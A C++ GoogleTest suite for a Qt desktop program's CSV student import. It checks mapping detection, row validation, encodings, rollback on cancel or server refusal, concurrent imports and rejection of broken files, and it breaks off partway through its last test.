// Students brought in from CSV files through the real main window: the file
// chosen in the file dialog, the mapping guessed, every row checked and shown
// with its problem, the good rows written in one transaction and committed,
// Cancel and a refused row taking everything back, the skipped rows saved
// and opened again after fixing, the grid's export read back unchanged, and
// every broken file refused with a clear message. What the database holds
// afterwards is read through isql, a connection of its own.

#include "tests/app/ShellFixture.h"
#include "tests/support/ProgramConnection.h"
#include "tests/support/Soon.h"
#include "tests/support/TestDatabase.h"

#include "app/import/StudentImportWindow.h"
#include "base/TextCodec.h"
#include "controls/DBGridActions.h"
#include "controls/DBGrids.h"
#include "dataset/pFIBDataSet.h"
#include "fib/FIBTransaction.h"

#include <QComboBox>
#include <QFile>
#include <QFileDialog>
#include <QFileInfo>
#include <QLabel>
#include <QMenu>
#include <QMenuBar>
#include <QProgressDialog>
#include <QPushButton>
#include <QTableView>
#include <QTest>
#include <QTimer>

using namespace veltor::test;

namespace {

// A trigger that refuses one last name, as a server rule would.
const char kSetup[] = "CREATE EXCEPTION REFUSED_STUDENT 'This student is refused by a rule';\n"
                      "SET TERM ^ ;\n"
                      "CREATE TRIGGER STUDENT_REFUSE FOR STUDENT BEFORE INSERT AS BEGIN\n"
                      "  IF (NEW.FAMILIYA = 'Refused') THEN EXCEPTION REFUSED_STUDENT;\n"
                      "END^\n"
                      "SET TERM ; ^\n"
                      "COMMIT;\n";

// Wraps a literal holding UTF-8 bytes in a QByteArray, up to its first zero byte, so a CSV fixture
// can carry a byte-order mark and non-Latin text exactly as written.
QByteArray Utf8(const char* text) {
    return QByteArray(text);
}

// Fixture for every test below: a program shell over a database built from TestData::Fixture and
// the kSetup script, so an insert with last name Refused raises REFUSED_STUDENT. The helpers drive
// the import through menus and modal dialogs, and read the results back through db.
class Import : public ProgramShell {
protected:
    // kSetup is read as Latin-1; it holds only ASCII, so each byte becomes the same character.
    Import() : ProgramShell(ProgramDatabase(TestData::Fixture, QString::fromLatin1(kSetup))) {}

    // Most tests call this first so the window runs with English texts, which every expected
    // message below is written in; the guarded-cells test seeds the database with isql before
    // calling it, so the window opens on that data.
    void Start() { StartInEnglish(); }

    // Opens menu by clicking its title on the menu bar, then clicks item inside it, waiting after
    // each click for the menu to open or close.
    void Choose(QMenu* menu, QAction* item) {
        QMenuBar* bar = main_frm->menuBar();
        QTest::mouseClick(bar, Qt::LeftButton, {},
                          bar->actionGeometry(menu->menuAction()).center());
        // The menu pops up through the event loop, so its visibility is polled rather than checked
        // at once.
        ASSERT_SOON(menu->isVisible());
        QTest::mouseClick(menu, Qt::LeftButton, {}, menu->actionGeometry(item).center());
        ASSERT_SOON(!menu->isVisible());
    }

    // Opens the import from the Program menu, chooses path in its file
    // dialog and hands the dialog to act; then closes it as the user would.
    // fileDialog, when given, acts on the file dialog instead of a plain
    // choice of path.
    void RunImport(const QString& path, const std::function<void(TStudentImportWindow&)>& act,
                   const std::function<void(QFileDialog&)>& fileDialog = {}) {
        // Records that the import window itself appeared, so a menu click that opened nothing
        // fails the EXPECT_TRUE below instead of passing silently.
        bool shown = false;
        // Runs for each modal dialog opened while the menu item executes. File dialogs are told
        // apart by object name: the skipped-rows save dialog is answered with savePath, and the
        // CSV choice is answered with path or handed to fileDialog. Any other modal must be the
        // import window.
        dialogs.onModal = [&](QDialog& dialog) {
            if (auto* files = qobject_cast<QFileDialog*>(&dialog)) {
                // With savePath empty this branch is passed over, and the name check below then
                // returns without answering the dialog.
                if (dialog.objectName() == "import_skipped_dlg" && !savePath.isEmpty()) {
                    files->selectFile(savePath);
                    dialog.accept();
                    return;
                }
                // Any other file dialog is returned from untouched.
                if (dialog.objectName() != "import_csv_dlg")
                    return;
                // fileDialog takes the place of the plain choice and must close the dialog itself,
                // as the broken-files test does after deleting the chosen file.
                if (fileDialog) {
                    fileDialog(*files);
                    return;
                }
                files->selectFile(path);
                dialog.accept();
                return;
            }
            // An ASSERT inside this lambda returns only from the lambda; the dialog's object name
            // is printed to tell which unexpected modal it was.
            auto* import = dynamic_cast<TStudentImportWindow*>(&dialog);
            ASSERT_TRUE(import) << dialog.objectName().toStdString();
            shown = true;
            // This click opens the CSV file dialog, which re-enters this same handler through the
            // file-dialog branch, so by the time act runs the chosen file has been read into the
            // preview or refused.
            QTest::mouseClick(Button(*import, "choose_file_btn"), Qt::LeftButton);
            act(*import);
            // Closing the import window ends its modal run, which lets the menu click below
            // return.
            QTest::mouseClick(Button(*import, "close_btn"), Qt::LeftButton);
        };
        // The whole exchange above happens inside this click. The handler is cleared afterwards so
        // that no later dialog of the same test is answered with this path.
        Choose(main_frm->program_mnu, main_frm->import_students_mnu);
        dialogs.onModal = nullptr;
        EXPECT_TRUE(shown);
    }

    // Finds a push button by object name anywhere under dialog. A missing one is reported with its
    // name, but null is still returned: gtest's ASSERT cannot be used in a function that returns a
    // value.
    static QPushButton* Button(QDialog& dialog, const char* name) {
        auto* b = dialog.findChild<QPushButton*>(name);
        EXPECT_TRUE(b) << name;
        return b;
    }

    // The preview's cell as the user sees it.
    static QString Cell(TStudentImportWindow& d, int row, int column) {
        // Column 0 is the file's line number and column 1 its first field. A negative column
        // counts from the end, so -1 is the last column, which the tests read as the row's problem
        // text; with 8 columns, -1 becomes 7.
        QAbstractItemModel* m = d.Preview()->model();
        if (column < 0)
            column += m->columnCount();
        return m->data(m->index(row, column)).toString();
    }

    // Writes bytes under name in the fixture's folder and returns the full path. The skipped-rows
    // test writes one name a second time, replacing the saved report with its corrected content.
    QString WriteCsv(const QString& name, const QByteArray& bytes) {
        folder.WriteFile(name, bytes);
        return folder.FilePath(name);
    }

    // Counts through db, a connection of its own, so a count that rises shows the import
    // committed. An empty where counts every student; otherwise where is pasted verbatim after "
    // where ".
    long long Students(const QString& where = QString()) const {
        return db.QueryInt("select count(*) from student" +
                           (where.isEmpty() ? QString() : " where " + where));
    }
    // gen_id with an increment of 0 reads the generator without advancing it. Keys taken by an
    // import show as the difference: three rows written move it from keyBefore to keyBefore + 3.
    long long Generator() const {
        return db.QueryInt("select gen_id(GEN_STUDENT_ID, 0) from rdb$database");
    }

    // Tests that never save skipped rows leave it empty, so RunImport does not answer that dialog
    // for them.
    QString savePath; // what the skipped rows' file dialog is answered with
};

TEST_F(Import, ChecksEveryRowWritesTheGoodOnesAndShowsThem) {
    Start();
    // UTF-8 with a mark, semicolons, the header in Ukrainian, faculties by
    // name and by short name in any letter case.
    const QString path =
        WriteCsv("new.csv",
                 Utf8("\xEF\xBB\xBF"
                      "Прізвище;Ім’я;По батькові;Курс;Група;Факультет\r\n"
                      "Alpha;Anna;Ivanivna;1;ФФ-11;Фізичний факультет\r\n" // 2 good
                      "Beta;Borys;;2;ФФ-21;фф\r\n"                         // 3 good, no patronymic
                      ";Nobody;;1;ФФ-11;ФФ\r\n"                            // 4
                      "Gamma;Galyna;;1;ABCDEFGHIJK;ФФ\r\n"                 // 5
                      "Delta;Dmytro\xCE\xA9;;1;ФФ-11;ФФ\r\n"               // 6 Greek omega
                      "Epsilon;Eva;;0;ФФ-11;ФФ\r\n"                        // 7
                      "Zeta;Zoia;;2a;ФФ-11;ФФ\r\n"                         // 8
                      "Eta;Ella;;1;ФФ-11;Хімічний\r\n"                     // 9
                      "alpha ;ANNA;ivanivna;3;фф-11;ФФ\r\n"                // 10 same as 2
                      "Шевченко;Тарас;Григорович;1;ФКН-11;ФКН\r\n"         // 11 in the database
                      "Theta;Tina;;1;ФФ-11\r\n"                            // 12 too few
                      "\"Iota;\"\"I\"\"\";\"Ira\r\nRose\";;4;ФФ-41;ФФ;extra\r\n" // 13 too many
                      "\"Kappa; Jr.\";\"Kira\";;4;ФФ-41;ІФ\r\n"));               // 15 good
    // Both values are read before the import runs, so the checks afterwards measure only what this
    // import added.
    const long long before = Students();
    const long long keyBefore = Generator();

    // The queued answer goes to the first question box shown: whether to skip the ten rows with
    // problems.
    dialogs.answers = {TMsgResult::Yes}; // skip the bad rows
    RunImport(path, [&](TStudentImportWindow& d) {
        // The mapping as guessed from the header.
        const char* expected[] = {"Last name", "First name", "Patronymic",
                                  "Year",      "Group",      "Faculty"};
        // The guess is made from the Ukrainian header alone; each of the six columns maps to its
        // field in file order.
        for (int i = 0; i < 6; ++i)
            EXPECT_EQ(d.MappingBox(i)->currentText(), expected[i]) << i;
        EXPECT_EQ(d.EncodingBox()->currentText(), "Automatic (UTF-8)");
        EXPECT_EQ(d.SeparatorBox()->currentText(), "Automatic (Semicolon)");

        const struct {
            int line;
            const char* problem;
        } rows[] = {
            {2, ""},
            {3, ""},
            {4, "no last name"},
            {5, "Group longer than 10 characters"},
            {6, "First name holds \"\u03A9\", which the database cannot store"},
            {7, "year \"0\" is not a positive whole number"},
            {8, "year \"2a\" is not a positive whole number"},
            {9, "unknown faculty \"Хімічний\""},
            {10, "the same student as on line 2"},
            {11, "already in the database"},
            {12, "5 fields where the header has 6"},
            {13, "7 fields where the header has 6"},
            {15, ""},
        };
        // ASSERT rather than EXPECT, so that the loop below never indexes the preview past its
        // last row.
        ASSERT_EQ(d.Preview()->model()->rowCount(), int(std::size(rows)));
        for (int i = 0; i < int(std::size(rows)); ++i) {
            EXPECT_EQ(Cell(d, i, 0), QString::number(rows[i].line)) << i;
            EXPECT_EQ(Cell(d, i, -1), QString::fromUtf8(rows[i].problem)) << rows[i].line;
        }
        EXPECT_EQ(Cell(d, 12, 1), "Kappa; Jr.");
        // 13 rows in all: the 3 with an empty problem above plus the 10 with one.
        EXPECT_EQ(d.Summary()->text(), "Rows: 13. To be written: 3. With problems: 10.");
        // The click asks the skip question, which is answered Yes, and then writes. A disabled
        // button afterwards keeps the same rows from being written twice.
        QTest::mouseClick(d.ImportButton(), Qt::LeftButton);
        EXPECT_FALSE(d.ImportButton()->isEnabled()) << "written once";
    });
    // Checked first, so an error shown during the import is reported with every text rather than
    // as failed counts below.
    ASSERT_TRUE(dialogs.ErrorTexts().isEmpty()) << dialogs.Texts().join('\n').toStdString();
    EXPECT_TRUE(dialogs.Texts().contains(
        "10 rows have problems and will be skipped. Import the other 3 rows? Answer No to fix "
        "the file first."));
    EXPECT_TRUE(dialogs.Texts().contains("Students imported: 3. Rows skipped: 10."));

    // Committed (isql sees it), with keys drawn from the generator, empty
    // text stored as null as the grid stores it.
    EXPECT_EQ(Students(), before + 3);
    // Each written row drew one key and no skipped row drew any, so the generator moved by exactly
    // three.
    EXPECT_EQ(Generator(), keyBefore + 3);
    // All three new rows carry keys above the old generator value.
    EXPECT_EQ(
        db.QueryInt("select count(*) from student where s_id > " + QString::number(keyBefore)), 3);
    // Alpha names its faculty in full and Beta by its short name in lower case; both resolve to
    // f_id 2.
    EXPECT_EQ(db.QueryInt("select count(*) from student where familiya = 'Alpha' and imya = "
                          "'Anna' and otchestvo = 'Ivanivna' and kurs = 1 and f_id = 2"),
              1);
    // Beta's empty patronymic is stored as null, not as an empty string.
    EXPECT_EQ(db.QueryInt("select count(*) from student where familiya = 'Beta' and "
                          "otchestvo is null and kurs = 2 and f_id = 2"),
              1);
    // The quoted last name keeps its semicolon, and the ІФ faculty resolves to f_id 3.
    EXPECT_EQ(db.QueryInt("select count(*) from student where familiya = 'Kappa; Jr.' and "
                          "imya = 'Kira' and kurs = 4 and f_id = 3"),
              1);

    // The students view shows the first new student's faculty and them.
    EXPECT_TRUE(main_frm->students_mnu->isChecked());
    // After the import the faculty dataset stands on the first new student's faculty, and the
    // student dataset, refreshed, can find Beta.
    EXPECT_EQ(main_frm->faculty_dataset->FieldByName("F_ID")->AsInteger(), 2);
    EXPECT_TRUE(main_frm->student_dataset->Locate("FAMILIYA", Variant(QString("Beta")), 0));
}

// The second row's year x is a problem, so Import asks whether to skip it. No writes nothing, not
// even the good row Mu.
TEST_F(Import, AnsweringNoToSkippingWritesNothing) {
    Start();
    const QString path = WriteCsv("fix-first.csv", "Last name,First name,Year,Group,Faculty\n"
                                                   "Mu,Maria,1,G-1,ФФ\n"
                                                   "Nu,Nina,x,G-1,ФФ\n");
    const long long before = Students();
    // One answer is queued; its being used up by the end shows the question was asked.
    dialogs.answers = {TMsgResult::No};
    RunImport(path, [&](TStudentImportWindow& d) {
        QTest::mouseClick(d.ImportButton(), Qt::LeftButton);
        // After No the window stays open with Import enabled, so the mapping can be changed and
        // the import tried again.
        EXPECT_TRUE(d.ImportButton()->isEnabled()) << "the user may still change the mapping";
    });
    EXPECT_EQ(Students(), before);
    EXPECT_EQ(Students("familiya = 'Mu'"), 0);
    EXPECT_TRUE(dialogs.answers.empty()) << "the question was asked";
}

// 3000 good rows make the write run long enough for its progress dialog to be caught partway and
// cancelled.
TEST_F(Import, CancelTakesBackEveryRowWritten) {
    Start();
    QByteArray bytes = "Last name,First name,Year,Group,Faculty\n";
    for (int i = 0; i < 3000; ++i)
        bytes += "Cancelled" + QByteArray::number(i) + ",C,1,G-1,ФІЗИЧНИЙ ФАКУЛЬТЕТ\n";
    const QString path = WriteCsv("cancel.csv", bytes);
    const long long before = Students();

    // Takes the progress label's text before Cancel, to check what the dialog was showing.
    QString label;
    QTimer watcher;
    // A zero-interval timer fires each time the event loop has handled its pending events,
    // including in the progress dialog's modal loop, so it can poll while the Import click has not
    // returned.
    watcher.setInterval(0);
    QObject::connect(&watcher, &QTimer::timeout, [&] {
        auto* progress = main_frm->findChild<QProgressDialog*>("import_progress_dlg");
        // Waits until the dialog is shown and reports at least 500 rows, so rows are already
        // inserted in the transaction when Cancel is pressed and must be taken back.
        if (!progress || !progress->isVisible() || progress->value() < 500)
            return;
        label = progress->findChild<QLabel*>()->text();
        // Stopped before the click so that Cancel is pressed just once.
        watcher.stop();
        // The first push button found in the progress dialog is taken as its Cancel button.
        QTest::mouseClick(progress->findChild<QPushButton*>(), Qt::LeftButton);
    });
    RunImport(path, [&](TStudentImportWindow& d) {
        EXPECT_EQ(d.Summary()->text(), "Rows: 3000. To be written: 3000. With problems: 0.");
        watcher.start();
        QTest::mouseClick(d.ImportButton(), Qt::LeftButton);
        // After a cancel the window reports nothing written, even though 500 or more rows had been
        // inserted.
        EXPECT_EQ(d.Written(), 0);
        EXPECT_TRUE(d.ImportButton()->isEnabled()) << "it may be tried again";
    });
    EXPECT_TRUE(label.startsWith("Rows written: ")) << label.toStdString();
    EXPECT_TRUE(dialogs.Texts().contains("The import was cancelled. Nothing was written."))
        << dialogs.Texts().join('\n').toStdString();
    // Nothing now, and nothing after the view's next commit either.
    main_frm->disciplines_mnu->trigger();
    // Counted after that commit: rows left in the window's transaction instead of rolled back
    // would appear here.
    EXPECT_EQ(Students(), before);
    // STARTING WITH matches by prefix, so any one of the 3000 cancelled names would be counted.
    EXPECT_EQ(Students("familiya starting with 'Cancelled'"), 0);
    EXPECT_TRUE(dialogs.ErrorTexts().isEmpty()) << dialogs.ErrorTexts().join('\n').toStdString();
}

TEST_F(Import, ARowTheServerRefusesTakesBackTheWholeImportAndIsNamed) {
    Start();
    const QString path = WriteCsv("refused.csv", "Last name,First name,Year,Group,Faculty\n"
                                                 "Omicron,Olha,1,G-1,ФФ\n"
                                                 "Pi,Petro,1,G-1,ФФ\n"
                                                 "Refused,Roman,1,G-1,ФФ\n"
                                                 "Rho,Rita,1,G-1,ФФ\n");
    const long long before = Students();
    RunImport(path, [&](TStudentImportWindow& d) {
        QTest::mouseClick(d.ImportButton(), Qt::LeftButton);
        // Nothing counts as written, even though two inserts had succeeded before the refusal.
        EXPECT_EQ(d.Written(), 0);
    });
    // Exactly one error box. Its text joins the line number, the server's exception message and a
    // closing sentence, checked piece by piece below.
    ASSERT_EQ(dialogs.ErrorTexts().size(), 1) << dialogs.Texts().join('\n').toStdString();
    const QString error = dialogs.ErrorTexts().first();
    EXPECT_TRUE(error.startsWith("Line 4 could not be written: ")) << error.toStdString();
    EXPECT_TRUE(error.contains("This student is refused by a rule")) << error.toStdString();
    EXPECT_TRUE(error.endsWith("Nothing was imported.")) << error.toStdString();
    main_frm->disciplines_mnu->trigger(); // the view's commit
    EXPECT_EQ(Students(), before);
    EXPECT_EQ(Students("familiya in ('Omicron', 'Pi', 'Rho')"), 0);
}

// What the preview checked is checked again when the rows are written: a
// colleague adds one of the file's students (isql, a connection of its own,
// commits it) after the preview showed every row good.
TEST_F(Import, AStudentAddedAfterThePreviewIsSkippedAtWriteTime) {
    // Both rows are good at preview time; the insert below, made after the preview, turns the
    // first into a duplicate.
    Start();
    const QString path = WriteCsv("colleague.csv", "Last name,First name,Year,Group,Faculty\n"
                                                   "Sigma,Sofia,1,G-7,ФФ\n"
                                                   "Tau,Taras,1,G-7,ФФ\n");
    RunImport(path, [&](TStudentImportWindow& d) {
        EXPECT_EQ(d.Summary()->text(), "Rows: 2. To be written: 2. With problems: 0.");
        // The insert draws its key from the same generator the import uses, and it is committed
        // before Import is pressed.
        db.Isql("insert into student (s_id, familiya, imya, f_id, kurs, grupa) values "
                "(gen_id(gen_student_id, 1), 'Sigma', 'Sofia', 2, 1, 'G-7'); commit;");
        QTest::mouseClick(d.ImportButton(), Qt::LeftButton);
        // Only Tau is written. Sigma's row now shows the write-time problem, and the summary is
        // counted again from the rows' new state.
        EXPECT_EQ(d.Written(), 1);
        EXPECT_EQ(Cell(d, 0, -1), "already in the database");
        EXPECT_EQ(Cell(d, 1, -1), "");
        EXPECT_EQ(d.Summary()->text(), "Rows: 2. To be written: 1. With problems: 1.");
    });
    EXPECT_TRUE(dialogs.ErrorTexts().isEmpty()) << dialogs.Texts().join('\n').toStdString();
    // The summary message counts the row skipped at write time separately from rows skipped in the
    // preview.
    EXPECT_TRUE(dialogs.Texts().contains("Students imported: 1. Rows skipped: 1, of them 1 "
                                         "because the database had changed since the preview."))
        << dialogs.Texts().join('\n').toStdString();
    // Sigma exists once, from the colleague's insert; the import did not add a second.
    EXPECT_EQ(Students("familiya = 'Sigma' and imya = 'Sofia'"), 1);
    EXPECT_EQ(Students("familiya = 'Tau' and imya = 'Taras'"), 1);
}

// Two programs import one file at once, each through its own connection,
// both having read the database before either wrote: the second to write
// waits for the first's commit and then finds every student there.
TEST_F(Import, TwoImportsOfOneFileAtOnceLeaveEachStudentOnce) {
    // No windows here: the import's pieces are called directly, each reader on its own connection
    // and transaction.
    ProgramConnection first(db), second(db);
    const TCsvTable table = ReadCsv("Last name,First name,Year,Group,Faculty\n"
                                    "Upsilon,Uliana,2,G-8,ФФ\n"
                                    "Phi,Fedir,2,G-8,ІФ\n");
    // The mapping is guessed from the first record, the header.
    const std::vector<TImportColumn> mapping = GuessImportColumns(table.records.first());
    // checkOf is used for the first check and handed to Write, which calls it again to check the
    // rows against the database as it is at write time.
    const auto checkOf = [&](const TImportReference& reference) {
        return CheckImportRows(table, mapping, reference, std::nullopt);
    };
    const TStudentImportReader a(first.Db(), first.Tr());
    const TStudentImportReader b(second.Db(), second.Tr());
    // Both references are read before either write, so each side sees both students as new.
    std::vector<TImportRow> rowsA = checkOf(a.Reference());
    std::vector<TImportRow> rowsB = checkOf(b.Reference());
    ASSERT_TRUE(rowsA[0].Good() && rowsA[1].Good() && rowsB[0].Good() && rowsB[1].Good());

    // a inserts both rows in the first connection's transaction and leaves them uncommitted.
    const std::optional<TImportWritten> wroteA = a.Write(rowsA, checkOf);
    ASSERT_TRUE(wroteA);
    EXPECT_EQ(wroteA->written, 2);
    int waits = 0;
    // b's insert meets a's uncommitted rows and waits. The callback receives how many rows b has
    // written so far; returning true lets the write go on. The first call with 0 written commits
    // the first transaction, after which b's check finds both students present.
    const std::optional<TImportWritten> wroteB = b.Write(rowsB, checkOf, [&](int written) {
        if (written == 0 && ++waits == 1)
            first.Tr().Commit(); // the first program's commit ends its lock
        return true;
    });
    ASSERT_TRUE(wroteB);
    // b wrote nothing; this commit only ends its transaction.
    second.Tr().Commit();
    EXPECT_GE(waits, 1) << "the second write waited for the first";
    EXPECT_EQ(wroteB->written, 0);
    EXPECT_EQ(wroteB->skippedAtWrite, 2);
    // Each of b's rows carries exactly one issue, the student already being in the database.
    for (const TImportRow& row : rowsB) {
        ASSERT_EQ(row.issues.size(), 1u);
        EXPECT_EQ(row.issues[0].problem, TRowProblem::rpInDatabase);
    }
    // Each student stands once, from a's write alone.
    EXPECT_EQ(Students("familiya = 'Upsilon'"), 1);
    EXPECT_EQ(Students("familiya = 'Phi'"), 1);
}

// Each case below is a file the window refuses on reading; the last import proves the window still
// works after all of them.
TEST_F(Import, BrokenFilesAreRefusedWithAClearMessageAndNothingIsWritten) {
    Start();
    const QString big = folder.FilePath("big.csv");
    {
        QFile f(big);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write("Last name\nSigma\n");
        ASSERT_TRUE(f.resize(100LL * 1024 * 1024)); // 100 MB, mostly a hole
    }
    // This file exists when the dialog shows and is removed after it is chosen but before the
    // window reads it.
    const QString gone = WriteCsv("gone.csv", "Last name\nTau\n");
    const struct {
        const char* name;
        QString path;
        const char* message; // %1: the file's path
        bool removeWhileChosen;
    } cases[] = {
        {"not text", WriteCsv("picture.csv", QByteArray("\x89PNG\r\n\x1a\n\0\0\0\rIHDR", 16)),
         "The file %1 is not a text file.", false},
        {"empty", WriteCsv("empty.csv", ""), "The file %1 is empty.", false},
        {"blank lines only", WriteCsv("blank.csv", "\r\n\r\n"), "The file %1 is empty.", false},
        {"header only", WriteCsv("header.csv", "Last name,First name\r\n"),
         "The file %1 has a header but no rows.", false},
        {"quote open at the end",
         WriteCsv("open-quote.csv", "Last name,First name\nUpsilon,Ulana\n\"Phi,Fedir\n"),
         "In the file %1 the quote opened on line 3 is never closed.", false},
        {"100 MB", big, "The file %1 is larger than 32 MB and is not read.", false},
        {"gone before it is read", gone, "The file %1 cannot be opened.", true},
    };
    const long long before = Students();
    // Messages are cleared for each case so that ErrorTexts holds that case's texts alone.
    for (const auto& c : cases) {
        dialogs.messages.clear();
        RunImport(
            c.path,
            [&](TStudentImportWindow& d) {
                // A refused file leaves the preview empty and Import disabled.
                EXPECT_FALSE(d.ImportButton()->isEnabled()) << c.name;
                EXPECT_EQ(d.Preview()->model()->rowCount(), 0) << c.name;
                // Together with the exact error list checked below, this shows the click neither
                // asked a question nor wrote anything.
                QTest::mouseClick(d.ImportButton(), Qt::LeftButton); // disabled: nothing
            },
            [&](QFileDialog& files) {
                files.selectFile(c.path);
                if (c.removeWhileChosen)
                    QFile::remove(c.path);
                // The qualified call runs QDialog::accept rather than QFileDialog's override,
                // closing the dialog with the chosen path without the file dialog's own handling
                // of it, the removed file included.
                files.QDialog::accept();
            });
        // Compared as a whole list, so the case must show exactly one error, with the file's path
        // put in place of %1.
        EXPECT_EQ(dialogs.ErrorTexts(), QStringList{QString::fromUtf8(c.message).arg(c.path)})
            << c.name;
    }
    // Not one case changed the number of students.
    EXPECT_EQ(Students(), before);

    // Still usable: a good file after all of them goes in.
    dialogs.messages.clear();
    // Only Last name and Faculty are given; the first name is stored as null, and the ФФ faculty
    // resolves to f_id 2.
    const QString good = WriteCsv("after.csv", "Last name,Faculty\nChi,ФФ\n");
    RunImport(good, [&](TStudentImportWindow& d) {
        QTest::mouseClick(d.ImportButton(), Qt::LeftButton);
    });
    EXPECT_TRUE(dialogs.ErrorTexts().isEmpty()) << dialogs.Texts().join('\n').toStdString();
    EXPECT_EQ(Students("familiya = 'Chi' and imya is null and f_id = 2"), 1);
}

TEST_F(Import, EncodingIsDetectedAndCanBeOverridden) {
    Start();
    // EncodeText turns the Cyrillic text into the bytes of this file, which uses tabs and a
    // Russian header; the window must detect the encoding as WIN1251 and the separator as Tab.
    const QString path = WriteCsv(
        "cp1251.csv", EncodeText(QString::fromUtf8("Фамилия\tИмя\tКурс\tГруппа\tФакультет\r\n"
                                                   "Психея\tОльга\t2\tФФ-21\tФФ\r\n")));
    const long long before = Students();
    RunImport(path, [&](TStudentImportWindow& d) {
        EXPECT_EQ(d.EncodingBox()->currentText(), "Automatic (WIN1251)");
        EXPECT_EQ(d.SeparatorBox()->currentText(), "Automatic (Tab)");
        EXPECT_EQ(d.MappingBox(0)->currentText(), "Last name") << "the Russian header";
        EXPECT_EQ(Cell(d, 0, 1), QString::fromUtf8("Психея"));
        EXPECT_EQ(Cell(d, 0, -1), "");
        // Read as UTF-8 the bytes are no text the database can store.
        d.EncodingBox()->setCurrentIndex(1);
        EXPECT_TRUE(Cell(d, 0, -1).contains("which the database cannot store"))
            << Cell(d, 0, -1).toStdString();
        d.EncodingBox()->setCurrentIndex(2);
        EXPECT_EQ(Cell(d, 0, 1), QString::fromUtf8("Психея"));
        QTest::mouseClick(d.ImportButton(), Qt::LeftButton);
    });
    // The row written under the encoding chosen last adds one student.
    EXPECT_EQ(Students(), before + 1);
    EXPECT_TRUE(dialogs.ErrorTexts().isEmpty()) << dialogs.Texts().join('\n').toStdString();
}

TEST_F(Import, MappingIsRememberedForTheNextFileWithTheSameHeaders) {
    Start();
    // Who and Given match no field name, so the guess leaves them unmapped, and the missing last
    // name becomes the row's problem.
    const QString path = WriteCsv("mapped.csv", "Who,Given,Faculty\nPsi,Polina,ФФ\n");
    RunImport(path, [&](TStudentImportWindow& d) {
        EXPECT_EQ(d.MappingBox(0)->currentText(), "(not imported)");
        EXPECT_EQ(Cell(d, 0, -1), "no last name");
        // Mapping by hand rechecks the preview at once: the problem disappears without reopening
        // the file.
        d.MappingBox(0)->setCurrentIndex(d.MappingBox(0)->findText("Last name"));
        d.MappingBox(1)->setCurrentIndex(d.MappingBox(1)->findText("First name"));
        EXPECT_EQ(Cell(d, 0, -1), "");
    });
    const TIniFile options(folder.FilePath("options.ini"));
    // The choice is stored in the Import section under the column's header in lower case.
    EXPECT_EQ(options.ReadString("Import", "who", ""), "last_name");
    EXPECT_EQ(options.ReadString("Import", "given", ""), "first_name");
    // Writing the Import section keeps the program's other sections of the same file.
    EXPECT_TRUE(OptionsLines().contains("[DataBase]")) << "the program's own settings stay";

    // The same headers again: Who and Given come back mapped from the stored choices, and Faculty
    // is guessed as before.
    RunImport(path, [&](TStudentImportWindow& d) {
        EXPECT_EQ(d.MappingBox(0)->currentText(), "Last name");
        EXPECT_EQ(d.MappingBox(1)->currentText(), "First name");
        EXPECT_EQ(d.MappingBox(2)->currentText(), "Faculty");
    });
}

// A file with two columns titled Faculty (the second not imported, as the
// guess leaves it) must not teach the import that a Faculty column is not
// imported: the next file's faculties would be ignored and every student
// would go to the faculty shown in the students view.
TEST_F(Import, AHeaderTheFileHasTwiceIsNotRemembered) {
    Start();
    const QString twice = WriteCsv("faculty-twice.csv", "Last name,First name,Faculty,Faculty\n"
                                                        "Chi,Khrystyna,ІФ,old faculty\n");
    RunImport(twice, [&](TStudentImportWindow& d) {
        // The guess maps the first Faculty column and leaves the second unimported.
        EXPECT_EQ(d.MappingBox(2)->currentText(), "Faculty");
        EXPECT_EQ(d.MappingBox(3)->currentText(), "(not imported)");
        QTest::mouseClick(d.ImportButton(), Qt::LeftButton);
        // One student written, from the first Faculty column's value.
        EXPECT_EQ(d.Written(), 1);
    });
    const QString once = WriteCsv("faculty-once.csv", "Last name,First name,Faculty\n"
                                                      "Psi,Pavlo,ІФ\n");
    // The stored choices must not hold Faculty as unimported, or this box would show (not
    // imported).
    RunImport(once, [&](TStudentImportWindow& d) {
        EXPECT_EQ(d.MappingBox(2)->currentText(), "Faculty");
        QTest::mouseClick(d.ImportButton(), Qt::LeftButton);
    });
    // Psi goes to f_id 3 by its file's Faculty column; Chi also went to f_id 3, from the first
    // column and not from old faculty.
    EXPECT_EQ(Students("familiya = 'Psi' and imya = 'Pavlo' and f_id = 3"), 1);
    EXPECT_EQ(Students("familiya = 'Chi' and f_id = 3"), 1);
}

// One column per field: two columns mapped to one field are refused beside
// the mapping, naming both, and Import stays disabled until one changes.
TEST_F(Import, TwoColumnsForOneFieldAreRefusedInTheDialog) {
    Start();
    // Only Surname is guessed as Last name here; the second name column starts unmapped, so Import
    // is enabled.
    const QString path = WriteCsv("two-names.csv", "Surname,Family name,First name\n"
                                                   "Omega,Omegenko,Olha\n");
    RunImport(path, [&](TStudentImportWindow& d) {
        EXPECT_EQ(d.MappingBox(0)->currentText(), "Last name");
        EXPECT_TRUE(d.ImportButton()->isEnabled());
        // isVisibleTo asks about the label relative to the dialog, so the answer holds however the
        // dialog itself is shown.
        EXPECT_FALSE(d.MappingProblem()->isVisibleTo(&d));
        // Mapping a second column to Last name disables Import and shows the conflict naming both
        // columns.
        d.MappingBox(1)->setCurrentIndex(d.MappingBox(1)->findText("Last name"));
        EXPECT_FALSE(d.ImportButton()->isEnabled());
        EXPECT_TRUE(d.MappingProblem()->isVisibleTo(&d));
        EXPECT_EQ(d.MappingProblem()->text(),
                  "The columns \"Surname\" and \"Family name\" are both imported as Last name. "
                  "Choose another field or (not imported) for one of them.");
        // Setting either column to (not imported) resolves the conflict at once.
        d.MappingBox(0)->setCurrentIndex(d.MappingBox(0)->findText("(not imported)"));
        EXPECT_TRUE(d.ImportButton()->isEnabled());
        EXPECT_FALSE(d.MappingProblem()->isVisibleTo(&d));
    });
    const TIniFile options(folder.FilePath("options.ini"));
    // The final choices are stored by lower-case header: family name as last_name, surname as
    // ignore.
    EXPECT_EQ(options.ReadString("Import", "family name", ""), "last_name");
    EXPECT_EQ(options.ReadString("Import", "surname", ""), "ignore");
}

TEST_F(Import, SkippedRowsSavedFixedAndOpenedAgainGoIn) {
    Start();
    // Semicolon-separated. The year first and the faculty Nowhere are the bad rows; Zhanna;Z is
    // quoted because of its semicolon.
    const QString path = WriteCsv("skip.csv", "Last name;First name;Year;Faculty\n"
                                              "Omega;Olena;1;ФФ\n"
                                              "Ypsilon;Yulia;first;ФФ\n"
                                              "Zhu;\"Zhanna;Z\";2;Nowhere\n");
    const QString report = folder.FilePath("skipped.csv");
    dialogs.answers = {TMsgResult::Yes};
    // Makes RunImport's handler answer the skipped-rows save dialog with report.
    savePath = report;
